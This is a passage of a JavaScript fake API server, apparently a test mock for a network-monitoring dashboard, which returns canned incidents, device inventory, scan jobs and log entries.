      return ok({ text: ['{"time":"2026-05-01T10:00:00Z","level":"info","code":"service.ready","message":"Monitoring service ready"}', '{"time":"2026-05-01T10:02:00Z","level":"warn","code":"decoy.throttled","message":"Decoy traffic or resource limits reached"}'].join('\n'), count: 2, bytes: 10, truncated: false, id: 'ff'.repeat(32), expiresAt: new Date(Date.now() + 900_000).toISOString() });
    case 'GET /api/application-update':
      return ok(st.appUpdate);
    case 'POST /api/close':
      return ok();
  }
  let mm;
  if ((mm = /^\/api\/v1\/incidents\/([0-9a-f]{24})$/.exec(p))) {
    const inc = st.incidents.find((i) => i.id === mm[1]);
    if (!inc) return reply(res, 404, { error: 'incident not found' });
    if (m === 'PATCH') {
      if (Buffer.byteLength(body.notes ?? '') > 8192) return reply(res, 400, { error: 'notes are too long' });
      Object.assign(inc, body);
      broadcast(st, 'event');
      return ok();
    }
    return ok({ incident: inc, events: st.events[inc.id] ?? [{ id: 'x1', at: inc.firstSeen, sessionId: 's', incidentId: inc.id, sourceIp: inc.sourceIp, destination: '192.168.1.23:80', moduleId: inc.moduleId, kind: 'request', summary: inc.summary, evidence: 'GET /login.cgi HTTP/1.1', severity: inc.severity, detection: 'http-login', policyVersion: 1, synthetic: inc.synthetic, recommendation: { level: '', title: '', steps: [], context: '' } }] });
  }
  if ((mm = /^\/api\/v1\/explore\/inventory\/([^/]+)$/.exec(p))) {
    const d = st.devices.find((x) => x.id === mm[1]);
    if (!d) return reply(res, 404, { error: 'device knowledge is no longer available' });
    if (m === 'PATCH') {
      d.label = body.label;
      return ok();
    }
    const { services, ...device } = d;
    return ok({ device, services: (services ?? []).map((s) => ({ ...s, ...(d.risk?.port === s.port ? { risk: d.risk } : {}), firstSeen: d.firstSeen, lastSeen: d.lastSeen, lastChecked: d.lastSeen, banner: s.port === 22 ? 'SSH-2.0-OpenSSH_9.2p1 Debian-2' : s.port === 8080 ? st.bannerOverride : undefined })), changes: [{ id: 'c1', deviceId: d.id, ip: d.ip, at: d.firstSeen, kind: 'device', summary: 'Device first observed' }] });
  }
  if ((mm = /^\/api\/v1\/explore\/jobs\/([0-9a-f]{24})(\/cancel)?$/.exec(p))) {
    const job = st.jobs.find((j) => j.id === mm[1]);
    if (!job) return reply(res, 404, { error: 'scan not found' });
    if (mm[2]) return reply(res, 202, { ok: true });
    return ok({ job, hosts: st.scanHosts });
  }
  if (/^\/api\/v1\/explore\/inventory\/[^/]+\/alerts$/.test(p)) return ok({ items: [], total: 0, offset: 0, hasMore: false });
  if ((mm = /^\/api\/v1\/notifications\/test\/(.+)$/.exec(p))) return reply(res, 202, { ok: true });
  if (p.startsWith('/api/runtime/')) {
    if (m === 'POST') st.runtimeActions.push(p.slice('/api/runtime/'.length));
    return ok(st.runtime);
  }
  reply(res, 404, { error: 'not found' });
}

if (import.meta.url === `file://${process.argv[1]}`) {
  const dist = resolve(process.argv[2] ?? 'dist');
  const root = process.env.VS_SOURCE_DIR ?? fileURLToPath(new URL('../..', import.meta.url));
  const { port, state } = await startFake(dist, root, Number(process.argv[3] ?? 0), { onboarded: process.env.FAKE_ONBOARDED !== '0', serviceSocket: process.env.FAKE_SERVICE_SOCKET });
  state.port = port;
  console.log(`http://localhost:${port}/#launch=${state.launch}`);
}
